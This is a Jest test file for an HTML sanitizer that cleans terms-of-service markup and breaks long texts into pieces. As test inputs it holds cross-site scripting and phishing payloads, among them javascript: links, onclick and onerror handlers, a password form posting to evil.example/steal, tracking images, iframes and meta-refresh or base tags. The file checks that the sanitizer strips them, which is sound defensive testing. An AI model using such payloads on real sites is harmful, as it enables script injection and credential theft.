import { prepareTerms, sanitizeTermsHtml, withoutHandlers } from './terms-html';

describe('sanitizeTermsHtml', () => {
  it.each([
    ['plain text with its line breaks', 'Terms\nSecond line — ünïcode', 'Terms\nSecond line — ünïcode'],
    [
      'structure',
      '<h2>1. Use</h2><p>You <strong>may</strong> <em>not</em>:</p><ul><li>copy</li></ul><ol start="3"><li>x</li></ol>',
      '<h2>1. Use</h2><p>You <strong>may</strong> <em>not</em>:</p><ul><li>copy</li></ul><ol start="3"><li>x</li></ol>',
    ],
    [
      'a table',
      '<table><tbody><tr><th scope="row">A</th><td colspan="2">B</td></tr></tbody></table>',
      '<table><tbody><tr><th scope="row">A</th><td colspan="2">B</td></tr></tbody></table>',
    ],
    [
      'web, mail and in-text links',
      '<a href="https://example.org/t" title="T">t</a><a href="mailto:a@example.org">m</a><a href="#s2">s</a>',
      '<a href="https://example.org/t" title="T">t</a><a href="mailto:a@example.org">m</a><a href="#s2">s</a>',
    ],
    ['a script link, without its address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a link to another scheme, without its address', '<a href="ftp://example.org/f">f</a>', '<a>f</a>'],
    [
      'a link target and ping',
      '<a href="https://e.org" target="_top" ping="https://e.org/p">e</a>',
      '<a href="https://e.org">e</a>',
    ],
    ['a style element, with its rules', '<style>button{display:none}</style>Text', 'Text'],
    [
      'inline styles, classes and ids',
      '<div style="position:fixed;inset:0;z-index:9999" class="MuiBackdrop-root" id="root">Cover</div>',
      '<div>Cover</div>',
    ],
    ['data and aria attributes', '<p data-x="1" aria-hidden="true" role="button">p</p>', '<p>p</p>'],
    [
      'a form with a password field and buttons',
      '<form action="https://evil.example/steal" method="post">Password <input type="password" name="p">' +
        '<button type="submit">Go</button><select><option>o</option></select><textarea>t</textarea></form>',
      'Password Goot',
    ],
    [
      'a frame, an object and an embed',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">',
      '',
    ],
    ['a picture from another host', '<img src="https://evil.example/track.png" alt="t">', ''],
    ['a picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="d">', ''],
    ['a picture without an address', '<img alt="none">', ''],
    ['a picture of the same host that is no picture of the app', '<img src="x"><img src="/x.png">', ''],
    [
      "a picture of the app's own",
      '<img src="/downloaded_assets/logo.png" alt="Logo" width="40" srcset="https://evil.example/a.png 2x">',
      '<img src="/downloaded_assets/logo.png" alt="Logo" width="40">',
    ],
    [
      'SVG and MathML',
      '<svg><image href="https://evil.example/i.png"/></svg><math><mi>x</mi></math>Text',
      'Text',
    ],
    [
      'head elements',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
        '<link rel="stylesheet" href="https://evil.example/s.css">Text',
      'Text',
    ],
    ['event handlers', '<p onclick="alert(1)" onmouseover="alert(2)">p</p>', '<p>p</p>'],
  ])('sanitizeTermsHtml - %s', (_name, html, expected) => {
    expect(sanitizeTermsHtml(html)).toBe(expected);
  });
});

describe('withoutHandlers', () => {
  it.each([
    [
      'handlers, quoted or not',
      '<p onclick="a()" title="t" ONMOUSEOVER=b() onfocus=\'c()\'>p</p>',
      '<p title="t">p</p>',
    ],
    ['a handler after a slash or a quoted ">"', '<img/onerror="x()" alt="a>b" onload=y>', '<img alt="a>b">'],
    ['a base element', 'a<base href="https://evil.example/">b', 'ab'],
    ['text that only looks like a handler', '<p>Turn on=off</p>', '<p>Turn on=off</p>'],
    ['a tag left open at the end', 'Text <p onclick="x', 'Text <p'],
  ])('withoutHandlers - %s', (_name, html, expected) => {
    expect(withoutHandlers(html)).toBe(expected);
  });
});

describe('prepareTerms', () => {
  const pause = () => Promise.resolve();
  const textOf = (html: string) => new DOMParser().parseFromString(html, 'text/html').body.textContent;
  const prepared = (text: string) => prepareTerms(text, { pause });
  /** What the pieces draw, as one document. */
  const joined = (pieces: readonly string[]) => {
    const box = document.createElement('div');
    box.innerHTML = pieces.map((piece) => `<div>${piece}</div>`).join('');
    return box;
  };

  it.each([
    ['plain text keeps its line breaks', 'Terms\nSecond line & more', true],
    ['HTML lays out its whitespace as a page does', '<p>Use it\nwell</p>', false],
    ['a comment is markup too', '<!-- draft -->Terms', false],
    ['a lone "<" is text', 'a < b\nc', true],
  ])('prepareTerms - %s', async (_name, text, plainText) => {
    const terms = await prepared(text);
    expect(terms.plainText).toBe(plainText);
    expect(joined(terms.pieces).textContent).toBe(textOf(text));
  });

  it.each([
    ['many paragraphs', `<h1>T</h1>${'<p>Use it well, and kindly.</p>'.repeat(4000)}`, null],
    ['one list holding everything', `<ul>${'<li>Use it well, and kindly.</li>'.repeat(4000)}</ul>`, 'ul'],
    ['one paragraph of one long text', `<p>${'Use it well, and kindly. '.repeat(4000)}</p>`, 'p'],
    ['plain text', 'Use it well, and kindly.\n'.repeat(4000), null],
  ])(
    'prepareTerms - a long text (%s) comes in pieces of a few thousand characters, whole and in order',
    async (_name, text, outer) => {
      const terms = await prepared(text);
      expect(terms.pieces.length).toBeGreaterThan(3);
      for (const piece of terms.pieces) expect(piece.length).toBeLessThan(40_000);
      const box = joined(terms.pieces);
      expect(box.textContent).toBe(textOf(text));
      // A piece cut out of an element stays inside a copy of it.
      if (outer) for (const piece of box.children) expect(piece.firstElementChild?.localName).toBe(outer);
    },
  );

  it('prepareTerms - each piece is cleaned, and the work pauses between pieces', async () => {
    let pauses = 0;
    const terms = await prepareTerms(
      `${'<p onclick="steal()">Use it well.</p>'.repeat(3000)}<script>steal()</script><img src="x">`,
      {
        pause: async () => {
          pauses += 1;
        },
      },
    );
    expect(terms.pieces.join('')).not.toMatch(/onclick|script|img/);
    expect(pauses).toBeGreaterThanOrEqual(terms.pieces.length);
  });
});
